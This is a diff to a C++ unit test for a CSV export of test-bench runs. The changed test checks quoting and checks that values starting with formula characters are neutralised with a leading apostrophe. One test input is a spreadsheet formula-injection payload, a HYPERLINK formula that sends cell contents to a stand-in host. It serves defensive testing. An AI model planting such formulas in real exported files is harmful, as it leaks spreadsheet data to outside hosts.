@@ -180,18 +180,40 @@ TEST(ResultsTarget, AddressesAndTheirMistakes) {
     }
 }
 
-TEST(ResultsCsv, QuotesWhatNeedsIt) {
-    StoredRun r;
-    r.id = 4;
-    r.started_at = "2026-12-17T01:02:03Z";
-    r.station = "bench";
-    r.dut = "SN,\"7\"";
-    r.plan = "5 W basic";
-    r.passed = true;
-    r.duration_s = 60;
-    EXPECT_EQ(runs_csv({r}),
-              "id,started_at,station,dut,plan,operator,passed,duration_s,report_path,session_path\n"
-              "4,2026-12-17T01:02:03Z,bench,\"SN,\"\"7\"\"\",5 W basic,,1,60.000,,\n");
+TEST(ResultsCsv, QuotesWhatNeedsItAndDisarmsFormulas) {
+    const std::string header = "id,started_at,station,dut,plan,operator,passed,duration_s,report_path,session_path\n";
+    struct Case {
+        const char* dut;
+        const char* cell;
+    };
+    const Case cases[] = {
+        {"SN-0001", "SN-0001"},
+        {"SN,\"7\"", "\"SN,\"\"7\"\"\""},
+        {"=HYPERLINK(\"http://x.example/?\"&A1,\"open\")", "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"open\"\")\""},
+        {"=1+2", "'=1+2"},
+        {"+1", "'+1"},
+        {"-5", "'-5"},
+        {"@SUM(A1)", "'@SUM(A1)"},
+        {"\t=1", "'\t=1"},
+        {"\r=1", "\"'\r=1\""},
+        {"SN=1", "SN=1"},
+    };
+    for (const Case& c : cases) {
+        StoredRun r;
+        r.id = 4;
+        r.started_at = "2026-12-17T01:02:03Z";
+        r.station = "bench";
+        r.dut = c.dut;
+        r.plan = "5 W basic";
+        r.passed = true;
+        r.duration_s = 60;
+        EXPECT_EQ(runs_csv({r}), header + "4,2026-12-17T01:02:03Z,bench," + c.cell + ",5 W basic,,1,60.000,,\n") << c.dut;
+    }
+    // Numbers stay numbers: a negative duration is written bare, not as text.
+    StoredRun negative;
+    negative.id = -1;
+    negative.duration_s = -2.5;
+    EXPECT_EQ(runs_csv({negative}), header + "-1,,,,,,0,-2.500,,\n");
 }
 
 // PGPASSWORD for the length of a test.
